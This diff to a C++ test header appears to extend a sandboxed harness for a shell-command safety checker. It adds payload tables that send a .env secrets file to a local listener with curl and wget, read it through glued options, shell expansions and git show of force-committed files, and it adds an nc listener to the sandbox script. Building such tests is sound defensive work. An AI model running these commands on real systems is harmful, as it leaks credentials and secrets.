@@ -101,6 +101,35 @@ inline const std::vector<Charge> kLecturesParOption = {
     {"sort --files0-from=.env", true},     {"rsync --files-from=.env . d_@/", true},
     {"f=.env; xargs -a \"$f\" echo", false},
 };
+// A secret sent to the listener of the sandbox (see kPilote), which writes
+// what it receives into the line's output. "§" is a literal '@', which
+// would otherwise name the target.
+inline const std::vector<Charge> kEnvois = {
+    {"curl -sm1 -d §.env http://127.0.0.1:8099/", true},       {"curl -sm1 -d§.env http://127.0.0.1:8099/", true},
+    {"curl -sm1 --data §.env http://127.0.0.1:8099/", true},   {"curl -sm1 --data-binary §.env http://127.0.0.1:8099/", true},
+    {"curl -sm1 --data-urlencode k§.env http://127.0.0.1:8099/", true},
+    {"curl -sm1 --data-urlencode §.env http://127.0.0.1:8099/", true},
+    {"curl -sm1 --json §.env http://127.0.0.1:8099/", true},   {"curl -sm1 -F f=§.env http://127.0.0.1:8099/", true},
+    {"curl -sm1 -F 'f=<.env' http://127.0.0.1:8099/", true},   {"curl -sm1 -H §.env http://127.0.0.1:8099/", true},
+    {"curl -sm1 -T .env http://127.0.0.1:8099/", true},        {"curl -sm1 -sSd§./.env http://127.0.0.1:8099/", true},
+    {"wget -qO- -T1 -t1 --post-file=.env http://127.0.0.1:8099/", true},
+    {"wget -qO- -T1 -t1 --method=POST --body-file=.env http://127.0.0.1:8099/", true},
+    {"f=.env; curl -sm1 -d §$f http://127.0.0.1:8099/", false},
+};
+// A file name glued to its option letter or given after '=', read and
+// printed by the program.
+inline const std::vector<Charge> kValeursCollees = {
+    {"date -f.env", true},        {"date --file=.env", true},        {"grep -rf.env .", true},
+    {"grep --file=.env -r .", true}, {"diff --from-file=.env /dev/null", true}, {"file -f.env", true},
+    {"file --files-from=.env", true}, {"xargs -0a.env echo", true},  {"date -f./.env", true},
+};
+// A name known only once the shell expanded a word or xargs added it,
+// for programs that print what they read.
+inline const std::vector<Charge> kExpansionsLecteurs = {
+    {"tac $(echo .env)", true},       {"fold $(ls -d .e*)", true},     {"echo .env | xargs fold", false},
+    {"rev $(echo .env)", true},       {"fold `echo .env`", true},      {"ls -d .e* | xargs tac", false},
+    {"printf '%s\\n' .env | xargs -n1 expand", false}, {"fmt $(echo ./.env)", true},
+};
 
 // The payloads by family: what each does, and whether it reads a secret
 // (else it deletes its target).
@@ -114,6 +143,9 @@ inline const std::vector<Famille> kFamilles = {
     {"lectures", &kLectures, true},
     {"parcours et copies en miroir", &kParcours, false},
     {"sed et valeurs d'options", &kLecturesParOption, true},
+    {"envois", &kEnvois, true},
+    {"valeurs collées", &kValeursCollees, true},
+    {"expansions pour chaque lecteur", &kExpansionsLecteurs, true},
 };
 
 // git in the repository each git line gets (see kPilote): uncommitted
@@ -159,6 +191,17 @@ inline const std::vector<Charge> kReglagesGit = {
     {"git config alias.p 'push -q origin +main'; git p", false},
     {"git config remote.origin.push +refs/heads/main:refs/heads/main; git push -q", false},
     {"git config remote.origin.mirror true; git push -q", false},
+};
+
+// A secret committed (ignored files included), then printed by git's
+// <rev>:<path>.
+inline const std::vector<Charge> kRevChemin = {
+    {"git add -Af && git commit -qm s && git show HEAD:.env", false},
+    {"git add -Af; git show :.env", false},
+    {"git add -Af; git show :0:.env", false},
+    {"git add -Af && git commit -qm s && git cat-file -p HEAD:.env", false},
+    {"git add -Af && git commit -qm s && git commit -qm t --allow-empty && git show HEAD~1:.env", false},
+    {"git add -Af && git commit -qm s && git show main:./.env", false},
 };
 
 // A walk or a list of files feeding a program that deletes, empties,
@@ -226,7 +269,8 @@ inline const std::vector<Charge> kAnnulationsGit = {
 // git's families: work thrown away, a remote branch rewritten, a setting
 // that runs the payload later, refs and stashes dropped, pushes by another
 // name, work undone by other means; then the walks and archivers, whose
-// lines reach untracked files of that repository too.
+// lines reach untracked files of that repository too; last a committed
+// secret printed through <rev>:<path>.
 inline const std::vector<Famille> kFamillesGit = {
     {"git : travail perdu", &kAbandonsGit, false},
     {"git : branche distante", &kPousseesGit, false},
@@ -236,6 +280,7 @@ inline const std::vector<Famille> kFamillesGit = {
     {"git : annulations", &kAnnulationsGit, false},
     {"destructeurs par fichier", &kDestructeursParFichier, false},
     {"archiveurs", &kArchiveurs, false},
+    {"git : rev:chemin", &kRevChemin, true},
 };
 
 // Wrappers with their options, whole and abbreviated as the programs accept.
@@ -474,7 +519,8 @@ inline std::string envelopper(Alea& a, const Charge& c, std::string ligne) {
 // number.
 inline std::string generer(Alea& a, const Famille& famille, std::size_t n) {
   const Charge& c = a.parmi(*famille.charges);
-  return envelopper(a, c, remplacer(c.texte, "@", (famille.secret ? "l_" : "cible_") + std::to_string(n)));
+  return envelopper(a, c,
+                    remplacer(remplacer(c.texte, "@", (famille.secret ? "l_" : "cible_") + std::to_string(n)), "§", "@"));
 }
 
 // Runs inside the namespaces as their first process: read-only mounts but
@@ -499,6 +545,7 @@ for r in /usr/bin/rm /bin/rm /usr/bin/busybox /bin/busybox; do
   [ -e "$r" ] && { mount --bind "$b/bin/rm" "$r" || exit 97; }
 done
 canari=$(cat "$b/canari")
+ip link set lo up 2>/dev/null && { nc -lk 127.0.0.1 8099 >> "$b/recu" 2>/dev/null < /dev/null & }
 refs() { (cd "$1" && grep -r . refs packed-refs 2>/dev/null | sort); }
 modele=$b/modele-git
 if grep -q git "$b"/lignes/* 2>/dev/null; then
@@ -534,6 +581,7 @@ for f in "$b"/lignes/*; do
     cp -a "$modele/." "$w/" && mkdir "$maison" || exit 97 ;;
   esac
   (cd "$w" && HOME=$maison PATH="$b/bin:$PATH" exec timeout -s KILL $delai /bin/sh -c "$l") > "$b/sorties/$n" 2>&1 < /dev/null
+  [ -s "$b/recu" ] && { cat "$b/recu" >> "$b/sorties/$n"; : > "$b/recu"; }
   for c in un.txt:CONTENU_UN sous/deux.c:CONTENU_DEUX; do
     [ "$(cat "$w/cible_$n/${c%%:*}" 2>/dev/null)" = "${c#*:}" ] ||
       echo "a vidé, déplacé, compressé ou supprimé cible_$n/${c%%:*} ; "
